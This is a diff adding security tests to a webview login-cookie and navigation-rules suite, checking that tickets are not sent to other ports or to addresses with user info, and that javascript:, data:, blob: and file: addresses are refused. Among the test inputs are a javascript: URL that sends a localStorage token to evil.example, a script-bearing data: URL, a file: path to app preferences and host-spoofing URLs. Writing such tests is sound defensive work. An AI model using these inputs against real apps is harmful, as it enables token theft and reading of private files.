@@ -89,10 +89,23 @@ describe('login cookies', () => {
   it.each([
     ['a page of another site', 'https://evil.example/x.html'],
     ['plain http on the product host', 'http://lunet.lanqi.app/x.html'],
+    ['another port of the product host', 'https://lunet.lanqi.app:8443/x.html'],
   ])('sends no ticket to %s', (_l, url) => {
     const { page, view } = open(url);
     page.onCreated(view);
     expect(view.loads).toEqual([{ url, headers: {} }]);
+  });
+
+  it.each([
+    'https://lunet.lanqi.app@evil.example/x.html',
+    'https://lunet.lanqi.app:443@evil.example/x.html',
+    'https://lunet.lanqi.app:pw@evil.example/',
+  ])('loads nothing, and sends no ticket, for an address with user info: %s', (url) => {
+    const { page, view } = open(url);
+    page.onCreated(view);
+    expect(page.loadable).toBe(false);
+    expect(page.cookieHeader).toBe('');
+    expect(view.loads).toEqual([]);
   });
 
   it('loads without cookies when nobody is logged in', () => {
@@ -149,6 +162,36 @@ describe('navigation rules', () => {
   ])('%s', (_l, url, decision) => {
     const { page } = open();
     expect(page.onNavigationRequest({ url, isTopFrame: true })).toBe(decision);
+  });
+
+  it.each([
+    ['a javascript: address', 'javascript:fetch("https://evil.example/?"+localStorage.morun_a2)'],
+    ['a data: address', 'data:text/html,<script>alert(1)</script>'],
+    ['a blob: address', 'blob:https://lunet.lanqi.app/5e1f'],
+    ['a file: address', 'file:///data/data/com.lanqi.app/shared_prefs/prefs.xml'],
+    ['about:blank', 'about:blank'],
+    ['an address with user info', 'https://lunet.lanqi.app@evil.example/'],
+  ])('refuses to open or follow %s', (_l, url) => {
+    const { page, view } = open();
+    expect(page.onNavigationRequest({ url, isTopFrame: true })).toBe('prevent');
+    const refused = open(url);
+    refused.page.onCreated(refused.view);
+    expect(refused.page.loadable).toBe(false);
+    expect(refused.view.loads).toEqual([]);
+    expect(view.loads).toEqual([]);
+  });
+
+  it("lets the debug menu's test page through, that one address only", () => {
+    const { page, view } = open();
+    const testPage = 'data:text/html;base64,PHA+eDwvcD4=';
+    expect(page.onNavigationRequest({ url: testPage, isTopFrame: true })).toBe('prevent');
+    page.onCreated(view);
+    page.loadTestPage(testPage);
+    expect(view.loads.at(-1)).toEqual({ url: testPage, headers: {} });
+    expect(page.onNavigationRequest({ url: testPage, isTopFrame: true })).toBe('navigate');
+    expect(page.onNavigationRequest({ url: 'data:text/html;base64,PHNjcmlwdD4=', isTopFrame: true })).toBe('prevent');
+    page.loadTestPage('javascript:alert(1)');
+    expect(view.loads).toHaveLength(2);
   });
 
   it('answers the Vexa login link of an allowed page with the ticket, and stays on the page', async () => {
